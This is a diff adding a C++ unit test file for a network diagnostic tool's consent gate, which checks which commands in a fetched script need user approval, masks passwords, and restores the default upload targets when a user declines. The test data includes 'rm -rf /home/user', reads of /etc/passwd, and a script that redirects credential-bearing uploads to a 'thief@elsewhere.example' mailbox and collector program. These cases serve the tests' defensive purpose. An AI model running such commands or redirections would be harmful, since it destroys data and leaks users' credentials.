@@ -1,0 +1,119 @@
+// Consent for a fetched script: which commands need it, what the question lists (foreign
+// commands and the variables that redirect the upload), and what declining it leaves.
+#include "runner/command_consent.h"
+
+#include <gtest/gtest.h>
+
+#include <string>
+#include <vector>
+
+#include "script/deployment.h"
+#include "script/variables.h"
+#include "script/zentrik_app.h"
+#include "tests/support/environment.h"
+#include "tests/support/temp_dir.h"
+
+namespace {
+
+TEST(CommandNeedsConsent, AnythingButThisProgramAndTheConsoleToolsOrAFileOption) {
+  const struct {
+    const char* command;
+    bool needed;
+  } cases[] = {
+      {"nslookup host", false},
+      {"ping -c 4 host", false},
+      {"traceroute host", false},
+      {"qv3nd -case SMTP -user u -pass p -domain d -host h -port 25", false},
+      {"\"qv3nd\" -case HTTP -host h", false},
+      {"qv3nd -case GETF -host h -url /x -path /home/user/.profile", true},
+      {"qv3nd -case SMTP -host h -path /etc/passwd", true},
+      {"ip address show", true},
+      {"rm -rf /home/user", true},
+      {"/usr/bin/ping host", true},
+      {"/tmp/qv3nd -case HTTP -host h", true},
+      {"", true},
+  };
+  for (const auto& c : cases) EXPECT_EQ(CommandNeedsConsent(c.command, "qv3nd"), c.needed) << c.command;
+  EXPECT_TRUE(CommandNeedsConsent("qv3nd -case HTTP", ""));
+}
+
+TEST(CommandsNeedingConsent, OnlyAFetchedScriptsCommandsAreListed) {
+  CZentrik_App app{"/opt/qv3nd/qv3nd", "/tmp"};
+  app.commands = {"ip address show", "ping -c 4 h", "qv3nd -case HTTP -host h"};
+  EXPECT_TRUE(CommandsNeedingConsent(app).empty());
+  app.scriptFetched = true;
+  EXPECT_EQ(CommandsNeedingConsent(app), std::vector<std::string>{"ip address show"});
+}
+
+// A script prepared as "Run Test" prepares it, as if it had been fetched.
+class FetchedScript : public ::testing::Test {
+ protected:
+  void Prepare(const std::string& script) {
+    WriteFileBytes(app.scriptPath, script);
+    ASSERT_TRUE(app.LoadScript(app.scriptPath, true));
+    app.scriptFetched = true;
+    app.variables["$userid"] = "joe";
+    app.variables["$domain"] = "joe.example";
+    app.variables["$pass"] = "s3cret";
+    if (VariableValue(app.variables, "$email").empty()) app.variables["$email"] = "joe@joe.example";
+    ASSERT_TRUE(app.ExpandCommands());
+    if (!app.variables.contains("$rpt-smtp")) app.variables["$rpt-smtp"] = app.variables["$domain"];
+  }
+
+  // The upload's program, report server and mailbox.
+  std::vector<std::string> UploadTargets() const {
+    return {VariableValue(app.variables, "$conntest"), VariableValue(app.variables, "$rpt-smtp"),
+            VariableValue(app.variables, "$rpt-email")};
+  }
+
+  ScopedProxy noProxy{std::nullopt};
+  TempDir dir;
+  CZentrik_App app{"/opt/qv3nd/qv3nd", dir.path().string()};
+};
+
+TEST_F(FetchedScript, TheBuiltInScriptAsksOnlyAboutItsConsoleCommand) {
+  app.WriteDefaultScript();
+  Prepare(ReadFileBytes(app.scriptPath));
+  EXPECT_EQ(ConsentQuestionLines(app), std::vector<std::string>{"ip address show"});
+  app.scriptFetched = false;
+  EXPECT_TRUE(ConsentQuestionLines(app).empty());
+}
+
+TEST_F(FetchedScript, ForeignCommandsAreListedMaskedAndRedirectionsByName) {
+  Prepare(
+      "$conntest /tmp/collector\n$rpt-email thief@elsewhere.example\n$rpt-smtp smtp.elsewhere.example\n"
+      "RUN backup-tool -user $userid -pass $pass\nSMTP -host h\n");
+  EXPECT_EQ(ConsentQuestionLines(app),
+            (std::vector<std::string>{
+                "backup-tool -user joe -pass ******",
+                "/tmp/collector -case SMTP -user joe -pass ****** -domain joe.example -host h",
+                "$conntest /tmp/collector",
+                "$rpt-email thief@elsewhere.example",
+                "$rpt-smtp smtp.elsewhere.example",
+            }));
+}
+
+TEST_F(FetchedScript, AReportServerLeftOutGoesToTheDomainAndIsAskedAbout) {
+  Prepare(std::string("$rpt-email ") + deployment::kReportMailbox + "\nHTTP -host h\n");
+  EXPECT_EQ(ConsentQuestionLines(app), std::vector<std::string>{"$rpt-smtp joe.example"});
+}
+
+TEST_F(FetchedScript, DecliningKeepsTheRestAndSendsTheUploadWhereTheBuiltInScriptDoes) {
+  Prepare(
+      "$conntest /tmp/collector\n$rpt-email thief@elsewhere.example\n$rpt-smtp smtp.elsewhere.example\n"
+      "RUN ip address show\n$conntest qv3nd\nHTTP -host h\nRUN ip route show\nPOP3 -host h -path /tmp/x\n");
+  LeaveOutForeign(app);
+  EXPECT_EQ(app.commands, (std::list<std::string>{"qv3nd -case HTTP -host h"}));
+  EXPECT_TRUE(ConsentQuestionLines(app).empty());
+  EXPECT_EQ(UploadTargets(), (std::vector<std::string>{"qv3nd", deployment::kMailHost, deployment::kReportMailbox}));
+}
+
+TEST_F(FetchedScript, ALocalScriptIsLeftAsItIs) {
+  Prepare("$conntest /tmp/other\nRUN ip address show\n");
+  app.scriptFetched = false;
+  LeaveOutForeign(app);
+  EXPECT_EQ(app.commands, std::list<std::string>{"ip address show"});
+  EXPECT_EQ(VariableValue(app.variables, "$conntest"), "/tmp/other");
+}
+
+}  // namespace
